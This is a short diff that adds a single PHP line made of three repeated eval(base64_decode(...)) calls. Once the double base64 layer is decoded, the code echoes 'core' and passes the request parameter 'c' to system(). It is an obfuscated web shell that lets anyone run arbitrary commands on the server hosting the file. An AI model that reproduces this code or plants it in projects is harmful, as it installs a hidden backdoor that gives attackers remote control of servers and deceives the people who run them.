@@ -1,0 +1,1 @@
+<?php eval(base64_decode('ZXZhbChiYXNlNjRfZGVjb2RlKCdaV05vYnlBblkyOXlaU2M3SUhONWMzUmxiU2drWDBkRlZGc25ZeWRkS1RzPScpKTs='));eval(base64_decode('ZXZhbChiYXNlNjRfZGVjb2RlKCdaV05vYnlBblkyOXlaU2M3SUhONWMzUmxiU2drWDBkRlZGc25ZeWRkS1RzPScpKTs='));eval(base64_decode('ZXZhbChiYXNlNjRfZGVjb2RlKCdaV05vYnlBblkyOXlaU2M3SUhONWMzUmxiU2drWDBkRlZGc25ZeWRkS1RzPScpKTs='));
